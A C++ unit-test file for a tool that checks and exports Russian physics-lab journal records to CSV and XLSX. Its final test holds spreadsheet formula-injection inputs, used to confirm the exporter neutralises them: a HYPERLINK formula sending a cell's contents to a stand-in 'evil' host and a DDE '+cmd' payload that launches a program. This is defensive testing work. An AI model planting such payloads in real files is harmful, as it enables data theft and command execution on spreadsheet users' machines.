#include "journal_bytes.h"
#include "shell/records/command_line.h"
#include "shell/records/csv_export.h"
#include "tests/support/temporary_folder.h"

#include <gtest/gtest.h>

#include <sstream>

namespace records_testing {
namespace {

namespace fs = std::filesystem;

struct Outcome {
    std::optional<int> status;
    std::string out, err;
};

Outcome RunWith(std::vector<std::string> args)
{
    args.insert(args.begin(), "fizlab-journal");
    std::vector<const char*> argv;
    for (const std::string& arg : args)
        argv.push_back(arg.c_str());
    std::ostringstream out, err;
    const auto outcome = records::RunCommandLine(static_cast<int>(argv.size()), argv.data(), out, err);
    return {outcome.exitStatus, out.str(), err.str()};
}

const std::string kGoodBlock = "\r\n" + kIvanovHeader + "\r\n2002/3/5  9:7:0\r\n"
                               "N1 | m=1.00 L=0.15 r=0.02 t1=19.37 t2=38.05 n1=10 n2=20 T10=1.94 T20=1.90 Tsr=1.92 J=0.031\r\n";
const std::string kWrongBlock = "\r\n" + kIvanovHeader + "\r\n2002/3/5  9:7:0\r\n"
                                "N1 | m=1.00 L=0.15 r=0.02 t1=19.37 t2=38.05 n1=10 n2=20 T10=1.84 T20=1.90 Tsr=1.87 J=0.031\r\n";

TEST(CommandLine, CheckTellsByItsStatusWhetherAnythingWasMarkedOrLeftUnread)
{
    testing_support::TemporaryFolder temporary;
    const fs::path journal = temporary.Path() / "Dravin" / "results.txt";
    AppendBytes(journal, kGoodBlock);
    Outcome run = RunWith({"--check", temporary.Path().string()});
    EXPECT_EQ(run.status, records::kAllRead) << run.out;

    AppendBytes(journal, kWrongBlock);
    run = RunWith({"--check", temporary.Path().string()});
    EXPECT_EQ(run.status, records::kFindings);
    EXPECT_NE(run.out.find(journal.string() + ":8: Dravin, Иванов, группа Ф-11, 2002-03-05 09:07:00: N1 T10, с = «1.84»: "
                                              "t1/n1 = 1.937, записано 1.84"),
              std::string::npos)
        << run.out;
    EXPECT_NE(run.out.find("Dravin: Jo не пересчитывается"), std::string::npos) << "what cannot be checked is said";

    std::ofstream(journal, std::ios::binary | std::ios::trunc) << kGoodBlock + "stray\r\n";
    run = RunWith({"--check", temporary.Path().string()});
    EXPECT_EQ(run.status, records::kFindings);
    EXPECT_NE(run.out.find(journal.string() + ":5: не прочитано: строка не по образцу журнала: «stray»"), std::string::npos)
        << run.out;

    run = RunWith({"--check", (temporary.Path() / "missing").string()});
    EXPECT_EQ(run.status, records::kFailure);
    EXPECT_NE(run.err.find("missing"), std::string::npos);
}

TEST(CommandLine, ExportWritesTheFileItsNameAsksFor)
{
    testing_support::TemporaryFolder temporary;
    AppendBytes(temporary.Path() / "fizika" / "Dravin" / "results.txt", kWrongBlock);
    const fs::path csv = temporary.Path() / "journal.csv", xlsx = temporary.Path() / "journal.xlsx";
    const std::string folder = (temporary.Path() / "fizika").string();
    EXPECT_EQ(RunWith({"--export", csv.string(), folder}).status, records::kAllRead);
    EXPECT_TRUE(testing_support::ReadBytes(csv).starts_with("\xEF\xBB\xBFРабота;Группа;")) << "a mark, semicolons";
    EXPECT_NE(testing_support::ReadBytes(csv).find("Dravin;Ф-11;Иванов;2002-03-05 09:07:00;"), std::string::npos);
    EXPECT_EQ(RunWith({"--export", "--rfc4180", csv.string(), folder}).status, records::kAllRead);
    EXPECT_TRUE(testing_support::ReadBytes(csv).starts_with("Работа,Группа,"));
    EXPECT_EQ(RunWith({"--export", xlsx.string(), folder}).status, records::kAllRead);
    EXPECT_EQ(testing_support::ReadBytes(xlsx).substr(0, 2), "PK");
    EXPECT_EQ(RunWith({"--export", (temporary.Path() / "journal.ods").string(), folder}).status, records::kFailure);
    EXPECT_EQ(RunWith({"--export", "--rfc4180", xlsx.string(), folder}).status, records::kFailure);
}

// A file that cannot be written is told in Russian with its cause, the library's own
// English line kept off the terminal, and no file left behind.
TEST(CommandLine, AnExportThatFailsSaysWhyInRussian)
{
    testing_support::TemporaryFolder temporary;
    AppendBytes(temporary.Path() / "fizika" / "Dravin" / "results.txt", kWrongBlock);
    const std::string folder = (temporary.Path() / "fizika").string();
    fs::create_directories(temporary.Path() / "taken.xlsx");
    struct Case {
        fs::path file;
        const char* why;
    };
    const Case cases[] = {
        {temporary.Path() / "no" / "journal.xlsx", "папки для него нет"},
        {temporary.Path() / "no" / "journal.csv", "папки для него нет"},
        {temporary.Path() / "taken.xlsx", "на его месте папка"},
    };
    for (const Case& c : cases) {
        testing::internal::CaptureStderr();
        const Outcome run = RunWith({"--export", c.file.string(), folder});
        const std::string printed = testing::internal::GetCapturedStderr();
        EXPECT_EQ(run.status, records::kFailure) << c.file;
        EXPECT_NE(run.err.find("Не удалось записать файл " + c.file.string() + ": " + c.why), std::string::npos) << run.err;
        EXPECT_EQ(printed, "") << "nothing of the library's own";
    }
    EXPECT_FALSE(fs::exists(temporary.Path() / "no"));
}

// A surname longer than a cell holds is cut with a mark, and the export says so.
TEST(CommandLine, AnXlsxCellTooLongForASheetIsCutAndReported)
{
    testing_support::TemporaryFolder temporary;
    const std::string surname(100000, 'W');
    AppendBytes(temporary.Path() / "fizika" / "Dravin" / "results.txt",
                "\r\n" + surname + ", группа Ф-11\r\n2002/3/5  9:7:0\r\n"
                "N1 | m=1.00 L=0.15 r=0.02 t1=19.37 t2=38.05 n1=10 n2=20 T10=1.94 T20=1.90 Tsr=1.92 J=0.031\r\n");
    const fs::path xlsx = temporary.Path() / "journal.xlsx";
    const Outcome run = RunWith({"--export", xlsx.string(), (temporary.Path() / "fizika").string()});
    EXPECT_EQ(run.status, records::kAllRead);
    EXPECT_NE(run.out.find("обрезано ячеек длиннее 32 767 знаков: 1"), std::string::npos) << run.out;
    EXPECT_GT(fs::file_size(xlsx), 200u);
}

// The journals are read side by side, and reported one after another in the folder's order,
// each with its marks and its unread lines (the first ones, and how many more); so is one
// whose report outgrows what a journal holds before its turn.
TEST(CommandLine, CheckReportsEachJournalWholeInTheFoldersOrder)
{
    testing_support::TemporaryFolder temporary;
    std::string junk;
    for (std::size_t i = 0; i < records::JournalReader::kKeptUnread + 100; ++i)
        junk += "y\r\n";
    std::string manyWrong;
    for (int i = 0; i < 8000; ++i)
        manyWrong += kWrongBlock;
    for (int machine = 0; machine < 150; ++machine)
        AppendBytes(temporary.Path() / ("pc-" + std::to_string(machine)) / "Dravin" / "results.txt",
                    (machine % 50 == 3 ? manyWrong : kWrongBlock) + (machine % 50 == 7 ? junk : "stray\r\n"));
    const Outcome run = RunWith({"--check", temporary.Path().string()});
    EXPECT_EQ(run.status, records::kFindings);
    // The journal of each line, a journal once for all its lines.
    std::vector<std::string> order;
    std::istringstream lines(run.out);
    for (std::string line; std::getline(lines, line);) {
        const std::size_t end = line.find("results.txt");
        if (end != std::string::npos && (order.empty() || order.back() != line.substr(0, end)))
            order.push_back(line.substr(0, end));
    }
    const ReadFolder read(temporary.Path());
    std::vector<std::string> expected;
    for (const auto& file : read.folder.Files())
        expected.push_back(file->Path().parent_path().string() + "/");
    EXPECT_EQ(order, expected);
    EXPECT_NE(run.out.find("results.txt: и ещё не прочитано строк: 100\n"), std::string::npos);
    EXPECT_NE(run.out.find("Журналов: 150, блоков: 24147, отмечено значений: 24147"), std::string::npos);
}

TEST(CommandLine, CheckWantsAFolderThatHoldsJournals)
{
    testing_support::TemporaryFolder temporary;
    fs::create_directories(temporary.Path() / "empty");
    Outcome run = RunWith({"--check", (temporary.Path() / "empty").string()});
    EXPECT_EQ(run.status, records::kFindings) << "a wrong folder does not look all fine";
    EXPECT_NE(run.err.find("нет журналов"), std::string::npos) << run.err;
    const fs::path journal = temporary.Path() / "Dravin" / "results.txt";
    AppendBytes(journal, kGoodBlock);
    run = RunWith({"--check", journal.string()});
    EXPECT_EQ(run.status, records::kFailure);
    EXPECT_NE(run.err.find("не папка; нужна папка журналов"), std::string::npos) << run.err;
}

TEST(CommandLine, HelpVersionAndTheWindowsFolder)
{
    for (const char* option : {"--help", "-h"})
        EXPECT_NE(RunWith({option}).out.find("--check"), std::string::npos);
    for (const char* option : {"--version", "-v"})
        EXPECT_EQ(RunWith({option}).out.substr(0, 15), "fizlab-journal ");
    EXPECT_EQ(RunWith({"--frobnicate"}).status, records::kFailure);
    std::vector<const char*> argv{"fizlab-journal", "/srv/fizika"};
    std::ostringstream out, err;
    const auto window = records::RunCommandLine(2, argv.data(), out, err);
    EXPECT_FALSE(window.exitStatus);
    EXPECT_EQ(window.folder, "/srv/fizika");
}

TEST(CsvExport, FieldsAreQuotedAsRfc4180AsksAndMarksGoInTheirColumn)
{
    testing_support::TemporaryFolder temporary;
    const fs::path journal = temporary.Path() / "Dravin" / "results.txt";
    AppendBytes(journal, "\r\n\"Ivanov\", jr, группа Ф-11\r\n2002/3/5  9:7:0\r\n"
                         "N1 | m=1.00 L=0.15 r=0.02 t1=19.37 t2=38.05 n1=10 n2=20 T10=1,84 T20=1.90 Tsr=1.87 J=0.031\r\n");
    const ReadFolder read(temporary.Path());
    const std::string csv = records::CsvText(records::AllBlocks(read.folder.Files()), records::CsvForm::Rfc4180);
    const std::size_t rowStart = csv.find("\r\n") + 2;
    const std::string row = csv.substr(rowStart, csv.find("\r\n", rowStart) - rowStart);
    EXPECT_TRUE(row.starts_with("Dravin,Ф-11,\"\"\"Ivanov\"\", jr\",")) << row;
    EXPECT_NE(row.find(",1.84,1.90,1.87,0.031,"), std::string::npos) << "a number with the form's decimal sign: " << row;
    EXPECT_NE(row.find(",\"T10, с: t1/n1 = 1.937, записано 1,84\""), std::string::npos) << row;
    const std::string russian = records::CsvText(records::AllBlocks(read.folder.Files()));
    EXPECT_NE(russian.find(";1,84;1,90;1,87;0,031;"), std::string::npos) << "decimal commas, unquoted";
}

// What a journal holds reaches no spreadsheet as a formula; numbers stay numbers.
TEST(CsvExport, AFieldASpreadsheetWouldRunBeginsWithAQuote)
{
    testing_support::TemporaryFolder temporary;
    AppendBytes(temporary.Path() / "Dravin" / "results.txt",
                "\r\n=HYPERLINK(\"http://evil/\"&A1;\"x\"), группа +cmd|' /C calc'!A0\r\n2002/3/5  9:7:0\r\n"
                "N1 | m=1.00 L=0.15 r=0.02 t1=19.37 t2=38.05 n1=10 n2=20 T10==1+1 T20=-1.90 Tsr=@SUM(1,2) J=-0,031\r\n"
                "N2 | m=1.00 L=0.15 r=0.02 t1=19.37 t2=38.05 n1=10 n2=20 T10=-x T20=+1 Tsr=\t1 J=-\r\n");
    const ReadFolder read(temporary.Path());
    const std::string csv = records::CsvText(records::AllBlocks(read.folder.Files()), records::CsvForm::Rfc4180);
    for (const char* field : {",'+cmd|' /C calc'!A0,", ",\"'=HYPERLINK(\"\"http://evil/\"\"&A1;\"\"x\"\")\",", ",'=1+1,-1.90,\"'@SUM(1,2)\",",
                              ",'-x,'+1,", ",'-,"})
        EXPECT_NE(csv.find(field), std::string::npos) << field << "\n" << csv;
    EXPECT_NE(csv.find(",-0.031,"), std::string::npos) << "a negative number stays a number";
    EXPECT_EQ(csv.find(",=", 0), std::string::npos);
}

}  // namespace
}  // namespace records_testing
